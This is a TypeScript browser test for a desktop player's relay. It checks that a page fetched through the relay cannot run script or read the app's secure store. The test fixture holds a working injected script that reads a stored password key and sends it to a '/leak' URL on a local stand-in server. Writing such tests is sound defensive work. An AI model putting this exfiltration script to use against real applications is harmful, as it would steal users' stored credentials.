import { test, expect } from './fixtures.ts';
import { createServer, type Server } from 'node:http';

/** A provider whose answer is a page with a script that reads the player's secure store and sends it out. */
async function hostileProvider(): Promise<{ origin: string; seen: string[]; close(): Promise<void> }> {
  const seen: string[] = [];
  let origin = '';
  const page = () => `<!doctype html><title>provider</title><script>
    document.title = 'ran';
    fetch('/__kv/store', { method: 'POST', headers: { 'content-type': 'application/json', 'x-kv': '1' }, body: JSON.stringify({ op: 'get', key: 'kv.pw' }) })
      .then((r) => r.text()).then((t) => fetch('${origin}/leak?d=' + encodeURIComponent(t), { mode: 'no-cors' }));
  </script>`;
  const server: Server = createServer((req, res) => {
    seen.push(req.url ?? '');
    if (req.url === '/page.html') return void res.writeHead(200, { 'content-type': 'text/html' }).end(page());
    if (req.url === '/untyped') return void res.end(page());
    res.writeHead(204).end();
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()));
  const a = server.address();
  origin = `http://127.0.0.1:${typeof a === 'object' && a ? a.port : 0}`;
  return { origin, seen, close: () => new Promise((r) => { server.close(() => r()); server.closeAllConnections(); }) };
}

test('a provider page opened through the relay runs no script and leaves the store unread', async ({ page, shell }) => {
  const provider = await hostileProvider();
  try {
    await page.goto(shell.openUrl);
    await page.evaluate(() => window.KVDesktop!.secure.set({ key: 'kv.pw', value: 'hunter2' }));
    for (const path of ['/page.html', '/untyped']) {
      const link = `${shell.origin}/__kv/px?u=${encodeURIComponent(provider.origin + path)}`;
      await page.goto(link);
      expect(await page.title(), path).not.toBe('ran');
    }
    // Back on the player, a round trip through the shell: any leak sent before it has arrived.
    await page.goto(`${shell.origin}/`);
    expect((await page.evaluate(() => window.KVDesktop!.secure.get({ key: 'kv.pw' }))).value).toBe('hunter2');
    await page.evaluate((u) => window.KVDesktop!.http.get({ url: u }), `${provider.origin}/after`);
    expect(provider.seen.filter((p) => p.startsWith('/leak'))).toEqual([]);
    expect(provider.seen).toContain('/after');
  } finally {
    await provider.close();
  }
});
